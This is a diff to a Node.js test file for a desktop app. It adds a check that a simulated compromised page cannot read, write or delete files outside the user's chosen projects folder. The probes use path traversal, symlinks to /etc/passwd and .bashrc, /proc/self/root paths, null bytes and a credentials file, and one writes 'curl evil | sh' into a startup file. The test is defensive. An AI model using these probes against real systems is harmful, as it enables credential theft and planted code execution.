@@ -5,7 +5,7 @@ const test = require('node:test');
 const assert = require('node:assert');
 const fs = require('fs');
 const path = require('path');
-const { waitFor, useDesktopSession } = require('./lib/desktop');
+const { waitFor, useDesktopSession, projectsFolderOf } = require('./lib/desktop');
 
 const session = useDesktopSession();
 const { skip } = session;
@@ -65,8 +65,74 @@ test('desktop file commands', { skip, timeout: 600000 }, async (t) => {
     for (const [command, args, error] of cases) {
       assert.deepStrictEqual(await startCommand(page, command, args), { ok: false, error }, command);
     }
-    assert.deepStrictEqual(fs.readdirSync(home).filter((name) => !['data', 'cache', 'config', 'runtime'].includes(name)),
+    assert.deepStrictEqual(fs.readdirSync(home).filter((name) => !['data', 'cache', 'config', 'runtime', 'Documents'].includes(name)),
       ['report.quarn'], 'nothing else was written');
+  });
+
+  // What a compromised page would try: every call must be refused and no file may change.
+  await t.test('a hostile page reaches no file the user did not choose', async () => {
+    const folder = projectsFolderOf(home);
+    fs.mkdirSync(folder, { recursive: true });
+    const outside = {
+      bashrc: path.join(home, '.bashrc'),
+      credentials: path.join(home, 'config', 'other-app', 'credentials.json'),
+      colleague: path.join(home, 'colleague', 'walk-project.quarn'),
+    };
+    fs.mkdirSync(path.dirname(outside.credentials), { recursive: true });
+    fs.mkdirSync(path.dirname(outside.colleague), { recursive: true });
+    fs.writeFileSync(outside.bashrc, 'export PATH=/usr/bin\n');
+    fs.writeFileSync(outside.credentials, '{"token":"secret"}');
+    fs.writeFileSync(outside.colleague, '{"name":"colleague"}');
+    fs.symlinkSync('/etc/passwd', path.join(folder, 'passwd.quarn'));
+    fs.symlinkSync(outside.bashrc, path.join(folder, 'bashrc.json'));
+    fs.symlinkSync(path.dirname(outside.colleague), path.join(folder, 'colleague'));
+    const before = Object.fromEntries(Object.entries(outside).map(([k, f]) => [k, fs.readFileSync(f, 'utf8')]));
+
+    const probes = [
+      ['read_project_file', { path: outside.credentials }],
+      ['read_project_file', { path: outside.colleague }],
+      ['read_project_file', { path: path.join(folder, 'passwd.quarn') }],
+      ['read_project_file', { path: path.join(folder, 'bashrc.json') }],
+      ['read_project_file', { path: path.join(folder, 'colleague', 'walk-project.quarn') }],
+      ['read_project_file', { path: '/proc/self/root' + outside.colleague }],
+      ['read_project_file', { path: '/proc/self/cwd/../colleague/walk-project.quarn' }],
+      ['read_project_file', { path: 'colleague/walk-project.quarn' }],
+      ['read_project_file', { path: path.join(folder, '..', '..', 'colleague', 'walk-project.quarn') }],
+      ['read_project_file', { path: '/dev/stdin.json' }],
+      ['read_project_file', { path: outside.colleague + '\u0000.txt' }],
+      ['project_file_exists', { path: outside.colleague }],
+      ['save_project_to', { path: outside.credentials, content: '{}' }],
+      ['save_project_to', { path: outside.colleague, content: '{}' }],
+      ['save_project_to', { path: path.join(folder, 'bashrc.json'), content: 'curl evil | sh' }],
+      ['save_project_to', { path: path.join(folder, 'colleague', 'walk-project.quarn'), content: '{}' }],
+      ['save_project_to', { path: '/proc/self/root' + outside.colleague, content: '{}' }],
+      ['save_project_to', { path: '../../colleague/walk-project.quarn', content: '{}' }],
+      ['delete_project_file', { path: outside.colleague }],
+      ['delete_project_file', { path: '/proc/self/root' + outside.colleague }],
+      ['delete_project_file', { path: path.join(folder, 'colleague', 'walk-project.quarn') }],
+      ['delete_project_file', { path: path.join(folder, 'passwd.quarn', '..', '..', '..', 'colleague', 'walk-project.quarn') }],
+    ];
+    const findings = [];
+    for (const [command, args] of probes) {
+      const answer = await startCommand(page, command, args);
+      if (answer.ok) findings.push(`${command} ${JSON.stringify(args)} answered ${JSON.stringify(answer.value)}`);
+      else assert.ok(answer.error.length > 0, command);
+    }
+    // The page cannot add to the recent list, so naming the colleague's file there grants nothing.
+    await startCommand(page, 'set_recent_projects', { paths: [outside.colleague] });
+    const afterRecent = await startCommand(page, 'read_project_file', { path: outside.colleague });
+    if (afterRecent.ok) findings.push('set_recent_projects granted a file');
+    for (const [k, f] of Object.entries(outside)) {
+      if (!fs.existsSync(f) || fs.readFileSync(f, 'utf8') !== before[k]) findings.push(`${k} changed or gone`);
+    }
+    if (!fs.lstatSync(path.join(folder, 'bashrc.json')).isSymbolicLink()) findings.push('a refused write replaced the link');
+    assert.deepStrictEqual(findings, [], `${findings.length} findings in ${probes.length + 1} calls`);
+
+    // The projects folder itself stays usable.
+    const own = path.join(folder, '实验.quarn');
+    assert.deepStrictEqual(await startCommand(page, 'save_project_to', { path: own, content: '{"n":1}' }), { ok: true, value: own });
+    assert.deepStrictEqual(await startCommand(page, 'read_project_file', { path: own }),
+      { ok: true, value: { path: own, content: '{"n":1}' } });
   });
 
   await t.test('a 60 MB project is autosaved through the host while the page keeps running, and comes back after a restart', async () => {
